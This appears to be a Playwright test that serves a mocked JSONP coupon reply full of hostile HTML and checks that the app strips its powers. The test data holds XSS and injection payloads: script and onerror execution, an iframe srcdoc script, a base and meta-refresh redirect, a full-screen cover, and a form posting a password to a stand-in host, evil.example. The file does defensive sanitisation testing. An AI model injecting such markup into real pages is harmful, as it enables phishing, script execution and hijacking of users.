/** A fragment from a hostile or broken back end cannot run, navigate, post, cover the app or take an identifier. */
import { expect, test } from '@playwright/test';
import { openApp } from './support';

/**
 * Joined into one fragment, so that every piece arrives in the same reply. The classes let the
 * test find what survives, and the id in the fourth piece duplicates that of the product page's
 * own container.
 */
const HOSTILE = [
  '<form class="hostile" action="https://evil.example/entrar" method="post"><input name="senha" value="segredo"><button type="submit" class="hostile-submit">Entrar</button></form>',
  '<a class="hostile hostile-link" href="https://evil.example/premio">Ganhe um prêmio</a>',
  '<div class="hostile hostile-cover" style="position:fixed;inset:0;z-index:999;background:#fff">Faça login de novo</div>',
  '<div class="hostile" id="get-prod-view">capturado</div>',
  '<img src="x" onerror="window.__ran = 1"><script>window.__ran = 1</script><svg><script>window.__ran = 1</script></svg>',
  '<iframe srcdoc="<script>parent.__ran = 1</script>"></iframe><object data="https://evil.example/x"></object>',
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<style>body { display: none }</style><link rel="stylesheet" href="https://evil.example/x.css">',
].join('');

test('hostile markup in a listing is inserted without any power over the app', async ({ page }) => {
  const foreign: string[] = [];
  // Each request to the foreign host is noted and then aborted, so the list at the end shows any
  // attempt even though none gets through.
  await page.route('https://evil.example/**', (route) => {
    foreign.push(route.request().url());
    return route.abort();
  });
  // The reply is a script calling the function the request names: with jsoncallback=cb the body is
  // cb({"response":1,...}). The route has to be in place before the app opens and asks for its
  // coupons.
  await page.route('**/app/get_cupons.php?*', (route) => {
    const name = new URL(route.request().url()).searchParams.get('jsoncallback');
    const reply = { response: 1, index: 2, innerHtml: `<div class="box-cupom">${HOSTILE}</div>` };
    return route.fulfill({ contentType: 'text/javascript', body: `${name}(${JSON.stringify(reply)})` });
  });
  await openApp(page);
  // The address after start-up, which both the page's URL and its base URI must still equal at the
  // end.
  const start = page.url();
  const listing = page.locator('#get-cupons');
  await expect(listing.locator('.hostile-link')).toBeAttached();

  await listing.locator('.hostile-link').tap();
  // The form gave way to its fields: its submit button posts nowhere.
  await listing.locator('.hostile-submit').tap();
  // The expected outcome is that nothing happens, so there is no event to await; half a second
  // gives a navigation or request time to show itself.
  await page.waitForTimeout(500);

  const seen = await page.evaluate(() => {
    const area = document.getElementById('get-cupons') as HTMLElement;
    return {
      ran: (window as unknown as { __ran?: number }).__ran ?? 0,
      forms: area.querySelectorAll('form, base, meta, style, link, iframe, object, script, svg').length,
      styled: area.querySelectorAll('[style]').length,
      links: Array.from(area.querySelectorAll('a[href]'), (a) => a.getAttribute('href')),
      coverPosition: getComputedStyle(area.querySelector('.hostile-cover') as Element).position,
      productTarget: document.getElementById('get-prod-view')?.closest('#page-produto-view') !== null,
      base: document.baseURI,
      bodyShown: getComputedStyle(document.body).display !== 'none',
    };
  });
  // The link was found and tapped above, yet no href remains: elements may stay while their powers
  // go. The cover likewise computes to "static" because its style attribute is gone.
  expect(seen).toEqual({
    ran: 0,
    forms: 0,
    styled: 0,
    links: [],
    coverPosition: 'static',
    productTarget: true,
    base: start,
    bodyShown: true,
  });
  expect(page.url()).toBe(start);
  expect(foreign).toEqual([]);
});
